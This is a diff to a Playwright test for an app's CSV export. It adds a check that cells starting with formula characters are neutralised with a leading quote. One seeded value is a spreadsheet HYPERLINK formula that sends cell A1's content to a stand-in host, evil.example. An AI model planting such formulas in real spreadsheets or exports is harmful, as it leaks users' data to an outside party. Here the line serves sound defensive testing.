@@ -246,9 +246,22 @@ function parseCsv(text: string): string[][] {
   return rows;
 }
 
-test('the CSV export reads back as the right Chinese text', async ({ page }) => {
+/** Read texts a spreadsheet would take for formulas, and the cells the CSV gives them. */
+const FORMULAS = [
+  [
+    '=HYPERLINK("http://evil.example/?x="&A1,"click me")',
+    `'=HYPERLINK("http://evil.example/?x="&A1,"click me")`,
+  ],
+  ['+86 10086', "'+86 10086"],
+  ['-1+2', "'-1+2"],
+  ['@SUM(1,2)', "'@SUM(1,2)"],
+  ['\t=1', "'\t=1"],
+  ['\r=1', "'\r=1"],
+] as const;
+
+test('the CSV export reads back as the right Chinese text, with no cell a formula', async ({ page }) => {
   await startAccepted(page);
-  await seedRecords(page, BOTH);
+  await seedRecords(page, [...FORMULAS.map(([content]) => ({ type: 21, qrcode_type: 2, content })), ...BOTH]);
   await openHistory(page);
   const file = await exportAs(page, '导出为 CSV');
   expect(file.name).toMatch(/^tessivo_history_\d{8}_\d{6}\.csv$/);
@@ -261,6 +274,7 @@ test('the CSV export reads back as the right Chinese text', async ({ page }) => 
     ['生成历史', '文本', '文本, "引号"', '2024-5-6 7:8:9'],
     ['识别历史', '网址', 'https://example.org/?a=1,b=2', '2024-5-6 7:8:9'],
     ['识别历史', '文本', '第一行\n第二行', '2024-5-6 7:8:9'],
+    ...FORMULAS.map(([, cell]) => ['识别历史', '文本', cell, '2024-5-6 7:8:9']).reverse(),
   ]);
 });
 
